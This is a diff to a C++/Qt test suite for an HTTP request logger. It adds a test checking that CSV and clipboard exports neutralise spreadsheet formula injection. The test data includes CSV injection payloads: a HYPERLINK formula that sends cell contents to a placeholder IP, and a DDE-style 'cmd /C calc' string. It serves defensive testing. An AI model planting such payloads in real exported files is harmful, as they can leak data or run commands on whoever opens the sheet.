@@ -225,6 +225,7 @@ private slots:
     void CurlCommandReplaysALiveHit();
     void SavedHarMatchesTheFormatAndLoadsBack();
     void SavedCsvReadsBackWithPythonsCsv();
+    void CsvCellsNeverStartAFormula();
     void SavingALargeSessionKeepsServing();
 
 private:
@@ -911,7 +912,9 @@ void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
     const QJsonArray rows = QJsonDocument::fromJson(printed).array();
     QCOMPARE(rows.size(), shown + 1);
     QCOMPARE(rows[0].toArray().first().toString(), QStringLiteral("Time"));
-    QCOMPARE(rows[0].toArray().size(), 13);
+    // Every column the list has, the method's too.
+    QCOMPARE(rows[0].toArray().size(), 14);
+    QCOMPARE(rows[0].toArray()[13].toString(), QStringLiteral("Method"));
     for (int row = 1; row < rows.size(); ++row) {
         const QJsonArray fields = rows[row].toArray();
         const QAbstractItemModel* view = form_->ListView1->model();
@@ -924,6 +927,75 @@ void HitListToolsTests::SavedCsvReadsBackWithPythonsCsv()
     QCOMPARE(page[11].toString(), QStringLiteral("HTTP/1.0 200 OK"));
     QCOMPARE(page[10].toString(), form_->HitRows->Row(1).Accepted.toString(Qt::ISODateWithMs));
     QCOMPARE(rows[3].toArray()[4].toString(), QStringLiteral("q=\"x\"\r\nnext"));
+    for (int row = 1; row < rows.size(); ++row)
+        QCOMPARE(rows[row].toArray()[13].toString(),
+                 form_->ListView1->model()->index(row - 1, THitListModel::kMethodColumn).data().toString());
+    QCOMPARE(page[13].toString(), QStringLiteral("GET"));
+}
+
+void HitListToolsTests::CsvCellsNeverStartAFormula()
+{
+    StartForm();
+    form_->ClearLog1->trigger();
+    struct Case {
+        const char* name;
+        std::string data;
+        QString cell;
+    };
+    const Case cases[] = {
+        { "formula", "=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")", "'=HYPERLINK(\"http://192.0.2.9/?\"&A1,\"docs\")" },
+        { "plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0" },
+        { "minus", "-2+3", "'-2+3" },
+        { "at", "@SUM(1+1)", "'@SUM(1+1)" },
+        { "TAB first", "\t=1+1", "'\t=1+1" },
+        { "CR first", "\r=1+1", "'\r=1+1" },
+        { "an equals sign later", "a=1&b=2", "a=1&b=2" },
+        { "a quote first", "'=1", "'=1" },
+        { "zero bytes", std::string("a\0=b\0", 5), QStringLiteral("a\u2400=b\u2400") },
+        { "zero byte first", std::string("\0=1", 3), QStringLiteral("\u2400=1") },
+    };
+    const auto accepted = std::chrono::system_clock::now();
+    for (const Case& item : cases)
+        form_->AddHit(1, "client", "a.htm", item.data, "", "",
+                      dorvel::HitRequest { accepted, "GET /a.htm HTTP/1.0\r\n\r\n", 24 });
+    // A method a client chose, in the Method column.
+    form_->AddHit(1, "client", "a.htm", "", "", "", dorvel::HitRequest { accepted, "@SUM(1) /a.htm HTTP/1.0\r\n\r\n", 28 });
+    const int count = static_cast<int>(std::size(cases)) + 1;
+    QTRY_COMPARE(form_->HitRows->rowCount(), count);
+
+    // The file, and the rows Copy Rows gives, as Python's csv module reads them.
+    const QString path = QString::fromStdString(folder_->Path()) + QStringLiteral("/cells.csv");
+    QSignalSpy saved(List(), &THitListControls::Saved);
+    QVERIFY(List()->SaveShownRows(path));
+    QVERIFY(saved.wait(60000) || saved.size() == 1);
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    QVERIFY(!file.readAll().contains('\0'));
+    form_->ListView1->selectAll();
+    List()->CopyRowsAction->trigger();
+    const QByteArray copiedText = QGuiApplication::clipboard()->text().toUtf8();
+    QVERIFY(!copiedText.contains('\0'));
+    const QString copied = folder_->Write("copied.tsv", copiedText.toStdString()).c_str();
+    for (const auto& [read, delimiter] : { std::pair { path, QStringLiteral(",") }, std::pair { copied, QStringLiteral("\t") } }) {
+        int status = 0;
+        const QByteArray printed = RunPython({ DataFile("read_csv.py"), read, delimiter }, &status);
+        QVERIFY2(status == 0, printed.constData());
+        const QJsonArray rows = QJsonDocument::fromJson(printed).array();
+        QCOMPARE(rows.size(), count + 1);
+        const int methodColumn = delimiter == u',' ? 13 : THitListModel::kMethodColumn;
+        for (int row = 1; row < rows.size(); ++row) {
+            const QJsonArray fields = rows[row].toArray();
+            if (row <= static_cast<int>(std::size(cases))) {
+                const Case& item = cases[row - 1];
+                QVERIFY2(fields[4].toString() == item.cell, item.name);
+            }
+            for (const QJsonValue field : fields) {
+                const QString cell = field.toString();
+                QVERIFY2(cell.isEmpty() || !QStringLiteral("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            }
+        }
+        QCOMPARE(rows[count].toArray()[methodColumn].toString(), QStringLiteral("'@SUM(1)"));
+    }
 }
 
 void HitListToolsTests::SavingALargeSessionKeepsServing()
